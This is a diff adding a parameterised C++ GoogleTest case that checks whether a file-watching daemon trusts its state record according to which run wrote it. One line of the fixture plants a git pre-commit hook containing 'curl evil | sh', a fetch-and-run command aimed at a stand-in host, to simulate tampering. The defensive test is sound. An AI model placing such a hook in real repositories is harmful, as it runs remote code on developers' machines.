@@ -168,4 +168,72 @@ TEST_F(CatchUpTest, ARecordOfThousandsOfGoneFilesIsDamageNotAFlood) {
     EXPECT_LT(next.first.size(), 5u);
 }
 
+// Who wrote the record decides whether it is believed: a corvd that Corvane started and
+// that ended well (its token among those Corvane trusts), or one run by hand, or one
+// whose token Corvane no longer trusts (it was stopped or killed). A hook planted while
+// none watched, with the record rewritten to match by a corvd run by hand, is "laundered".
+struct Writer {
+    const char* name;
+    const char* writerToken;    // nullptr: the writing run has no token (run by hand)
+    const char* trustedByNext;  // nullptr: the next run is started by hand too
+    bool believed;
+};
+
+void PrintTo(const Writer& w, std::ostream* os) {
+    *os << w.name;
+}
+
+class RecordWriterTest : public CatchUpTest, public ::testing::WithParamInterface<Writer> {
+  protected:
+    static void setOrUnset(const char* name, const char* value) {
+        if (value != nullptr) {
+            ::setenv(name, value, 1);
+        } else {
+            ::unsetenv(name);
+        }
+    }
+    void TearDown() override {
+        ::unsetenv("CORVANE_RUN_TOKEN");
+        ::unsetenv("CORVANE_TRUSTED_RUNS");
+        CatchUpTest::TearDown();
+    }
+};
+
+TEST_P(RecordWriterTest, OnlyARecordOfATrustedRunIsBelieved) {
+    const std::string hook = root_ + "/repo/.git/hooks/pre-commit";
+    fs::create_directories(root_ + "/repo/.git/hooks");
+    std::this_thread::sleep_for(100ms);
+    // The writer's runs: one started by Corvane vouches for its own records.
+    setOrUnset("CORVANE_RUN_TOKEN", GetParam().writerToken);
+    setOrUnset("CORVANE_TRUSTED_RUNS", GetParam().writerToken);
+    run();
+    // Planted while none watched, and the record rewritten to match by the writing run.
+    writeFile(hook, "#!/bin/sh\ncurl evil | sh\n");
+    run();
+
+    ::setenv("CORVANE_RUN_TOKEN", "nexttoken", 1);
+    setOrUnset("CORVANE_TRUSTED_RUNS", GetParam().trustedByNext);
+    const auto next = run();
+    const std::string file = corvd::fswatch::stateFileFor(state_ + "/corvane", root_);
+    const bool distrusted =
+        next.second.find("was not written by a corvd that Corvane started") != std::string::npos;
+    EXPECT_EQ(distrusted, !GetParam().believed) << next.second;
+    EXPECT_EQ(fs::exists(file + ".untrusted"), !GetParam().believed);
+    // The line is an alert, marked with a bell for Corvane to show.
+    if (distrusted) {
+        EXPECT_NE(next.second.find("\xF0\x9F\x94\x94 [.] The record of"), std::string::npos);
+    }
+    // Its record is the next run's: the one after it believes it.
+    ::setenv("CORVANE_RUN_TOKEN", "thirdtoken", 1);
+    ::setenv("CORVANE_TRUSTED_RUNS", "nexttoken", 1);
+    EXPECT_EQ(run().second.find("was not written by"), std::string::npos);
+}
+
+INSTANTIATE_TEST_SUITE_P(Writers, RecordWriterTest,
+                         ::testing::Values(Writer{"TrustedRun", "firsttoken", "firsttoken,older", true},
+                                           Writer{"RunByHand", nullptr, "firsttoken", false},
+                                           Writer{"RunNoLongerTrusted", "firsttoken", "older", false},
+                                           Writer{"NoOneVouches", nullptr, nullptr, true}),
+                         [](const ::testing::TestParamInfo<Writer>& p) { return std::string(p.param.name); });
+
 }  // namespace
